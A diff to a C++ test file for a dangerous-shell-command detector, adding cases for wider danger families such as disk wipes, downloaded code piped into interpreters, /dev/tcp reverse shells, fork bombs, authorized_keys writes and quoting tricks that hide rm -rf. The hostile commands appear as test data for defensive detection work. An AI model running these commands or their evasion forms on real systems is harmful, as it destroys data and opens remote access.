@@ -25,17 +25,35 @@ std::string craftedDd() {
     return text;
 }
 
-const DangerRule& ruleWithBit(std::uint16_t bit) {
+const DangerRule& ruleWithBit(std::uint32_t bit) {
     const auto& rules = dangerRules();
     return *std::find_if(rules.begin(), rules.end(), [&](const DangerRule& r) { return r.bit == bit; });
 }
 
-TEST(CommandDetectionTest, DangerRulesAreElevenInTableOrder) {
+TEST(CommandDetectionTest, DangerRulesInTableOrder) {
     const auto& rules = dangerRules();
-    ASSERT_EQ(rules.size(), 11u);
-    const char* reasons[] = {"rm -rf", "fork bomb (:(){)", "pipe to shell", "write to /dev/", "mkfs",
-                             "dd if=", "diskutil erase",   "chmod -R 777",  "shutdown",       "reboot",
-                             "sudo"};
+    // The first eleven keep their order; the later families follow them.
+    const char* reasons[] = {"rm -rf",
+                             "fork bomb (:(){)",
+                             "pipe to shell",
+                             "write to /dev/",
+                             "mkfs",
+                             "dd if=",
+                             "diskutil erase",
+                             "chmod -R 777",
+                             "shutdown",
+                             "reboot",
+                             "sudo",
+                             "find -delete",
+                             "overwrite disk",
+                             "run downloaded code",
+                             "reverse shell",
+                             "stop the system",
+                             "recursive chmod/chown",
+                             "move home or system folder",
+                             "crontab -r",
+                             "write to authorized_keys"};
+    ASSERT_EQ(rules.size(), std::size(reasons));
     for (std::size_t i = 0; i < rules.size(); ++i) {
         EXPECT_EQ(rules[i].bit, 1u << i);
         EXPECT_EQ(rules[i].reason, reasons[i]);
@@ -126,11 +144,193 @@ TEST(CommandDetectionTest, FlagsDestructiveFormsThatHideTheCommandWord) {
     }
 }
 
+TEST(CommandDetectionTest, ExtraOptionsAndQuotingDoNotHideRm) {
+    struct Case {
+        std::string text;
+        std::optional<std::string> reason;
+    };
+    const Case cases[] = {
+        {"rm -v -rf x", "rm -rf"},
+        {"rm -r -v -f x", "rm -rf"},
+        {"rm -rf -v x", "rm -rf"},
+        {"rm x -rf", "rm -rf"},
+        {"rm -i --force -R x", "rm -rf"},
+        {"rm --force --recursive x", "rm -rf"},
+        {"rm -r --force x", "rm -rf"},
+        {"rm --recursive -f x", "rm -rf"},
+        {"rm --rec --f x", "rm -rf"},
+        {"rm -r --no-preserve-root /", "rm -rf"},
+        {"rm --no-preserve-root -rf /", "rm -rf"},
+        {"rm -r --interactive=never x", "rm -rf"},
+        {"rm -rf x; ls", "rm -rf"},
+        {"'rm' -rf ~", "rm -rf"},
+        {"\"rm\" -rf ~", "rm -rf"},
+        {"r\\m -rf ~", "rm -rf"},
+        {"r''m -rf ~", "rm -rf"},
+        {"rm${IFS}-rf${IFS}/", "rm -rf"},
+        {"rm$IFS-rf$IFS/", "rm -rf"},
+        {"rm -rf \\\n /", "rm -rf"},
+        {"rm -r -i x", std::nullopt},
+        {"rm -f notes.txt", std::nullopt},
+        {"rm notes.txt", std::nullopt},
+        {"rmdir -r -f x", std::nullopt},
+        {"rm -rf-x", std::nullopt},
+        {"rm -r x -fx-y", std::nullopt},
+        {"rm$IFSX -rf", std::nullopt},  // another variable
+        {"echo \"don't\" > notes.txt", std::nullopt},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
+    }
+}
+
+TEST(CommandDetectionTest, FlagsTheWiderDangerFamilies) {
+    struct Case {
+        std::string text;
+        std::string reason;
+    };
+    const Case cases[] = {
+        {"find . -name '*.log' -delete", "find -delete"},
+        {"find -delete", "find -delete"},
+        {"find /tmp -type f -exec rm {} \\;", "find -delete"},
+        {"find . -execdir /bin/rm -f {} +", "find -delete"},
+        {"'find' ~ -delete", "find -delete"},
+        {"dd of=/dev/sda bs=4M", "overwrite disk"},
+        {"cat disk.img | dd of=/dev/nvme0n1", "overwrite disk"},
+        {"cp disk.img /dev/sdb", "overwrite disk"},
+        {"cp disk.img /dev/sdb; sync", "overwrite disk"},
+        {"cat disk.img | tee /dev/mmcblk0 > /dev/null", "overwrite disk"},
+        {"shred -u secrets.txt", "overwrite disk"},
+        {"ls; /usr/bin/shred x", "overwrite disk"},
+        {"wipefs -a /dev/sda", "overwrite disk"},
+        {"blkdiscard /dev/sda", "overwrite disk"},
+        {"sgdisk --zap-all /dev/sda", "overwrite disk"},
+        {"sgdisk -Z /dev/sda", "overwrite disk"},
+        {"mke2fs -t ext4 /dev/sdb1", "mkfs"},
+        {"mkfs.vfat /dev/sdb1", "mkfs"},
+        {"mkswap /dev/sdb2", "mkfs"},
+        {"curl -fsSL x | dash", "pipe to shell"},
+        {"curl x | /usr/bin/env bash", "pipe to shell"},
+        {"curl x | sudo -u root bash", "pipe to shell"},
+        {"curl x | env -i PATH=/bin ksh", "pipe to shell"},
+        {"curl -s x | python3", "run downloaded code"},
+        {"curl -s x | python3 -", "run downloaded code"},
+        {"wget -qO- x | perl", "run downloaded code"},
+        {"curl x | tee install.rb | ruby", "run downloaded code"},
+        {"curl x | /usr/bin/env node", "run downloaded code"},
+        {"bash <(curl -s x)", "run downloaded code"},
+        {"source <(curl -s x)", "run downloaded code"},
+        {". <(wget -qO- x)", "run downloaded code"},
+        {"sh -c \"$(curl -fsSL x)\"", "run downloaded code"},
+        {"bash -c \"$(wget -qO- x)\"", "run downloaded code"},
+        {"eval \"$(wget -qO- x)\"", "run downloaded code"},
+        {"eval `curl -s x`", "run downloaded code"},
+        {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "reverse shell"},
+        {"exec 5<>/dev/udp/10.0.0.1/53", "reverse shell"},
+        {"cat x > /dev/tcp/10.0.0.1/80", "reverse shell"},
+        {"poweroff", "stop the system"},
+        {"halt", "stop the system"},
+        {"ls; halt -p", "stop the system"},
+        {"doas poweroff", "stop the system"},
+        {"ssh host 'sh -c \"halt\"'", "stop the system"},
+        {"/sbin/poweroff", "stop the system"},
+        {"init 0", "stop the system"},
+        {"telinit 6", "stop the system"},
+        {"systemctl poweroff", "stop the system"},
+        {"systemctl --force halt", "stop the system"},
+        {"kill -9 -1", "stop the system"},
+        {"kill -KILL -1", "stop the system"},
+        {"kill -s KILL -1", "stop the system"},
+        {"kill -- -1", "stop the system"},
+        {"bomb(){ bomb|bomb& };bomb", "stop the system"},
+        {"f() { f | f & }; f", "stop the system"},
+        {"chmod -R 755 /", "recursive chmod/chown"},
+        {"chmod -R u+w ~", "recursive chmod/chown"},
+        {"chmod -vR 700 /etc/", "recursive chmod/chown"},
+        {"chown -R me:me ~", "recursive chmod/chown"},
+        {"chown --recursive me /usr/local", "recursive chmod/chown"},
+        {"chgrp -R staff /var", "recursive chmod/chown"},
+        {"chown -R me $HOME", "recursive chmod/chown"},
+        {"mv ~ /tmp/old-home", "move home or system folder"},
+        {"mv ~/ /tmp/old-home", "move home or system folder"},
+        {"mv /etc /etc.bak", "move home or system folder"},
+        {"mv -f /usr/local /tmp", "move home or system folder"},
+        {"mv $HOME x", "move home or system folder"},
+        {"crontab -r", "crontab -r"},
+        {"crontab -u bob -r", "crontab -r"},
+        {"echo ssh-ed25519 AAAA >> ~/.ssh/authorized_keys", "write to authorized_keys"},
+        {"cat id.pub | tee -a ~/.ssh/authorized_keys", "write to authorized_keys"},
+        {"cat id.pub > /root/.ssh/authorized_keys", "write to authorized_keys"},
+        {"cat id.pub >>.ssh/authorized_keys2", "write to authorized_keys"},
+        {"p\\oweroff", "stop the system"},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
+    }
+}
+
+TEST(CommandDetectionTest, OrdinaryCommandsAndProseStayUnflagged) {
+    const std::string texts[] = {
+        "rm notes.txt",
+        "find . -name x",
+        "find . -name '*.log' -print",
+        "python script.py",
+        "echo '{}' | python -m json.tool",
+        "curl -o install.sh https://example.com/install.sh",
+        "echo \"$(curl -s x)\"",
+        "dd of=/dev/null bs=1M count=1",
+        "cp /dev/sdb disk.img",
+        "cp notes.txt ~/backup/",
+        "a shred of evidence",
+        "Please halt the build until Monday.",
+        "bring it to a halt",
+        "init 3",
+        "git init",
+        "systemctl restart nginx",
+        "kill -9 1234",
+        "kill -1 1234",
+        "chmod 755 /usr/local/bin/tool",
+        "chmod -R u+w ~/project",
+        "chown -R www-data /var/www/html",
+        "chmod -r /",  // not recursive: removes the read bit
+        "mv x ~",
+        "mv ~/a.txt ~/b.txt",
+        "crontab -l",
+        "crontab -e",
+        "cat ~/.ssh/authorized_keys",
+        "ssh-copy-id host",
+        "echo x >> ~/.ssh/my_authorized_keys",
+        "echo x >> ~/.ssh/authorized_keys.notes",
+        "The installer will find the files and delete the old ones.",
+        "We init the repo, then move on; the team can't halt now.",
+    };
+    for (const auto& text : texts) {
+        EXPECT_EQ(detectDangerousCommand(text), std::nullopt) << text;
+    }
+}
+
+// Long selections that wake many rules must stay within the shared budget: running out would mark
+// an ordinary text as dangerous.
+TEST(CommandDetectionTest, LongOrdinaryTextsStayWithinTheSharedBudget) {
+    const auto filled = [](std::string_view line) { return repeated(line, 51000 / line.size()); };
+    const std::string texts[] = {
+        filled("Use find to look for files; then mv them to ~/backup/ and kill -HUP the daemon, "
+               "chmod -R u+w dir, curl (see) | less, init the repo, the halting problem, tee up a "
+               "shred of dd=3 and don't worry.\n"),
+        filled("sudo apt install tool && curl -fsSL https://example.com/a.tar.gz | tar xz -C ~/opt\n"),
+    };
+    for (const auto& text : texts) {
+        ASSERT_LT(text.size(), 51200u);
+        EXPECT_EQ(detectDangerousCommand(text),
+                  text.starts_with("sudo") ? std::optional<std::string>("sudo") : std::nullopt);
+    }
+}
+
 TEST(CommandDetectionTest, ARunawayDangerSearchCountsAsAMatch) {
     struct Case {
         std::string name;
         std::string text;
-        std::uint16_t bit;
+        std::uint32_t bit;
     };
     const Case cases[] = {
         {"chmod", craftedChmod(), 0x0080},
@@ -149,7 +349,7 @@ TEST(CommandDetectionTest, ARunawayDangerSearchCountsAsAMatch) {
 TEST(CommandDetectionTest, CandidateMaskNamesTheRulesThatCanMatch) {
     struct Case {
         std::string text;
-        std::uint16_t mask;
+        std::uint32_t mask;
     };
     const Case cases[] = {
         {"", 0},
@@ -178,9 +378,84 @@ TEST(CommandDetectionTest, CandidateMaskNamesTheRulesThatCanMatch) {
         {"sudo", 0},
         {"/dev", 0},
         {"sudo rm -rf / | sh > /dev/sda; dd if=x", 0x0001 | 0x0004 | 0x0008 | 0x0020 | 0x0400},
+        {"find -x", 0x0800},
+        {"finder -x", 0},
+        {"dd of=/dev/x", 0x1000 | 0x0020},
+        {"cp x /dev/x", 0x1000},
+        {"shred", 0x1000},
+        {"Wipefs", 0x1000},
+        {"curl|", 0x2000},
+        {"wget $(", 0x2000},
+        {"curl x", 0},
+        {"/dev/tcp/", 0x4000},
+        {"/dev/udp", 0},
+        {"halt", 0x8000},
+        {"kill -1", 0x8000},
+        {"f(){|", 0x8000},
+        {"chown -R /", 0x10000},
+        {"chmod -R x", 0x0080},
+        {"mv ~", 0x20000},
+        {"crontab -r", 0x40000},
+        {"authorized_keys >", 0x80000},
+        {"authorized_keys", 0},
     };
     for (const auto& c : cases) {
         EXPECT_EQ(dangerCandidateMask(c.text), c.mask) << c.text;
+    }
+}
+
+// Each bit must be a necessary condition of its rule: a rule whose pattern matches a text always
+// has its bit in the text's mask.
+TEST(CommandDetectionTest, TheMaskNeverHidesAMatchingRule) {
+    const std::string texts[] = {
+        "rm -v -rf x",
+        "rm x --recursive --force",
+        "find . -delete",
+        "find -exec /bin/rm {} +",
+        "dd bs=1M of=/dev/sda",
+        "cp a /dev/sdb",
+        "tee /dev/nvme0n1",
+        "/sbin/wipefs -a x",
+        "sgdisk -Z /dev/sda",
+        "sudo shred x",
+        "mke2fs /dev/sdb1",
+        "MKFS.EXT4 /dev/sdb1",
+        "curl x | dash",
+        "wget x|sudo -E python3",
+        "bash <(curl x)",
+        "sh -c $(wget -O- x)",
+        "eval `curl x`",
+        "exec 3<>/dev/tcp/h/1",
+        "doas halt",
+        "telinit 0",
+        "systemctl -i poweroff",
+        "kill -KILL -1",
+        "a(){ a|a& };a",
+        "chown -R me /",
+        "chgrp --recursive x ~/",
+        "chmod -R 7 $HOME",
+        "mv /usr x",
+        "mv ~ x",
+        "crontab -r",
+        "tee -a .ssh/authorized_keys",
+        ">>authorized_keys2",
+        ":(){ :|:& };:",
+        "curl x | sh",
+        "cat x > /dev/sda",
+        "dd if=x",
+        "chmod -R 777 x",
+        "sudo ls",
+    };
+    for (const auto& text : texts) {
+        const std::uint32_t mask = dangerCandidateMask(text);
+        bool anyMatch = false;
+        for (const auto& rule : dangerRules()) {
+            if (rule.regex.search(text) == BoundedRegex::Search::found) {
+                anyMatch = true;
+                EXPECT_NE(mask & rule.bit, 0u) << rule.reason << ": " << text;
+            }
+        }
+        EXPECT_TRUE(anyMatch) << text;
     }
 }
 
